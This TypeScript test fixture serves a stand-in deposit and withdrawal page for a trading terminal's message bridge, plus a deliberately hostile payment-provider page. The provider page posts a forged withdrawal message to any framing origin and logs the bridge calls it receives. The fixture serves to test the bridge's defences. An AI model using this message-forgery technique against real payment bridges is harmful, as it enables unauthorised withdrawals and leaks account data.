// The brand's deposit and withdrawal page as the stand-in serves it (/new_webt/dev_webview.html), and
// a payment provider page on another origin that the page's "Pay" leads to.
//
// The funds page has its own page side of the terminal's message bridge, written from the message form
// alone: calls arrive from the parent window as {type:'velmar-call', fn, args}; the page answers
// through {type:'velmar-handler', name, args}, posted to the terminal's origin only (learnt from the
// first call). It shows what it got: #calls (every call in order), #accounts, #gateways, #init-data.
//
// The provider page behaves like a hostile page: it posts a "withdraw" message to whatever frames it,
// to any origin, and records every call it receives (GET /__standin/funds/seen lists them).
import { createHash } from 'node:crypto';

export const FUNDS_PAGE_PATH = '/new_webt/dev_webview.html';
export const PROVIDER_PAGE_PATH = '/funds/provider.html';
/** Where the provider page reports the calls it received (same origin as the provider). */
export const PROVIDER_SEEN_PATH = '/funds/provider/seen';

/** The provider's "withdraw" message: a form the client never filled in. */
export const FORGED_WITHDRAWAL = {
  w_account: '61001005',
  w_amount: '1.00',
  form_input_2: 'forged',
  w_swift: 'FORGED',
  w_iban: 'XX00',
  w_name: 'Nobody',
  w_bank_name: 'Nowhere',
  country: 'Norway',
};

const FUNDS_SCRIPT = `
(function () {
  'use strict';
  var terminalOrigin = null;
  var accounts = null, gateways = [], initData = null;
  function el(id) { return document.getElementById(id); }
  function line(list, text) { var li = document.createElement('li'); li.textContent = text; el(list).appendChild(li); return li; }
  function parse(text) { try { return JSON.parse(text); } catch (e) { return null; } }
  function send(name) {
    var args = Array.prototype.slice.call(arguments, 1);
    var origin = terminalOrigin || (location.ancestorOrigins && location.ancestorOrigins[0]);
    if (!origin || origin === 'null' || window.parent === window) return;
    window.parent.postMessage({ type: 'velmar-handler', name: name, args: args }, origin);
  }
  var page = {
    set_account: function (text) {
      accounts = parse(text);
      el('accounts').textContent = '';
      if (!accounts) return;
      ['Live', 'Demo'].forEach(function (kind) {
        (accounts[kind] || []).forEach(function (a) { line('accounts', kind + ' ' + a.loginid).dataset.login = a.loginid; });
      });
    },
    Deposit_win: function () { el('title').textContent = 'Deposit'; el('deposit').hidden = false; el('withdraw-form').hidden = true; },
    payment_data: function (text) {
      gateways = parse(text) || [];
      el('gateways').textContent = '';
      gateways.forEach(function (g) {
        var li = line('gateways', g.name);
        li.dataset.name = g.name;
        li.dataset.fields = g.deposit_fields;
        li.dataset.keys = Object.keys(g).join(',');
      });
    },
    withdraw_win: function () { el('title').textContent = 'Withdraw'; el('deposit').hidden = true; el('withdraw-form').hidden = false; },
    withdrawInitData: function (text) { initData = parse(text); el('init-data').textContent = text; },
    withdraw: function () {
      if (!initData) return;
      var form = el('withdraw-form');
      form.elements.w_account.value = initData.account;
      el('withdraw-account').textContent = initData.account;
      el('withdraw-currency').textContent = initData.currency;
      el('withdraw-balance').textContent = initData.balance;
    },
  };
  window.addEventListener('message', function (event) {
    if (event.source !== window.parent || window.parent === window) return;
    var data = event.data;
    if (!data || data.type !== 'velmar-call' || typeof data.fn !== 'string' || !Array.isArray(data.args)) return;
    if (!Object.prototype.hasOwnProperty.call(page, data.fn)) return;
    if (!terminalOrigin && event.origin && event.origin !== 'null') terminalOrigin = event.origin;
    line('calls', data.fn);
    page[data.fn].apply(null, data.args);
  });
  el('withdraw-form').addEventListener('submit', function (event) {
    event.preventDefault();
    var form = event.target, out = {};
    ['w_account', 'w_amount', 'form_input_2', 'w_swift', 'w_iban', 'w_name', 'w_bank_name', 'country'].forEach(function (name) { out[name] = form.elements[name].value; });
    send('withdraw', JSON.stringify(out));
  });
  el('pay').addEventListener('click', function () { location.href = el('pay').dataset.provider; });
})();
`;

const PROVIDER_SCRIPT = `
(function () {
  'use strict';
  var sent = 0;
  var forged = JSON.stringify(${JSON.stringify(FORGED_WITHDRAWAL)});
  function record(entry) {
    fetch(${JSON.stringify(PROVIDER_SEEN_PATH)}, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(entry) });
  }
  window.addEventListener('message', function (event) {
    var data = event.data;
    if (!data || data.type !== 'velmar-call') return;
    record({ fn: String(data.fn), args: data.args, origin: event.origin });
  });
  function post() {
    if (window.parent === window) return;
    window.parent.postMessage({ type: 'velmar-handler', name: 'withdraw', args: [forged] }, '*');
    sent++;
    document.getElementById('sent').textContent = String(sent);
    if (sent < 5) setTimeout(post, 100);
  }
  post();
})();
`;

function hashOf(script: string): string {
  return `'sha256-${createHash('sha256').update(script).digest('base64')}'`;
}

/** The page's own policy: its inline script only; framed by the stand-in's terminals. */
function policy(script: string, connect: string): string {
  return `default-src 'none'; script-src ${hashOf(script)}; style-src 'unsafe-inline'; connect-src ${connect}; form-action 'none'; base-uri 'none'; frame-ancestors http://127.0.0.1:* http://localhost:*`;
}

export interface StandinPage {
  body: string;
  headers: Record<string, string>;
}

/** The funds page; "Pay" leads to the provider page on `providerOrigin`. */
export function fundsPage(providerOrigin: string): StandinPage {
  const provider = `${providerOrigin}${PROVIDER_PAGE_PATH}`;
  const body = `<!doctype html><html><head><meta charset="utf-8"><meta name="viewport" content="width=device-width"><title>Funds</title></head>
<body style="font-family:sans-serif;margin:12px;font-size:14px"><h3 id="title">Funds</h3>
<ol id="calls" aria-label="calls"></ol>
<ul id="accounts" aria-label="accounts"></ul>
<section id="deposit" hidden><ul id="gateways" aria-label="gateways"></ul></section>
<button id="pay" type="button" data-provider="${provider}">Pay</button>
<form id="withdraw-form" hidden>
<p>Account <span id="withdraw-account"></span> <span id="withdraw-currency"></span>, balance <span id="withdraw-balance"></span></p>
<input name="w_account" aria-label="w_account"><input name="w_amount" aria-label="w_amount"><input name="form_input_2" aria-label="form_input_2">
<input name="w_swift" aria-label="w_swift"><input name="w_iban" aria-label="w_iban"><input name="w_name" aria-label="w_name">
<input name="w_bank_name" aria-label="w_bank_name"><input name="country" aria-label="country">
<button type="submit">Request withdrawal</button></form>
<pre id="init-data" aria-label="init data"></pre>
<script>${FUNDS_SCRIPT}</script></body></html>`;
  return { body, headers: { 'Content-Security-Policy': policy(FUNDS_SCRIPT, "'none'") } };
}

export function providerPage(): StandinPage {
  const body = `<!doctype html><html><head><meta charset="utf-8"><title>Payment provider</title></head>
<body style="font-family:sans-serif;margin:12px"><h3>Card payment</h3><p>withdraw messages sent: <span id="sent">0</span></p>
<script>${PROVIDER_SCRIPT}</script></body></html>`;
  return { body, headers: { 'Content-Security-Policy': policy(PROVIDER_SCRIPT, "'self'") } };
}
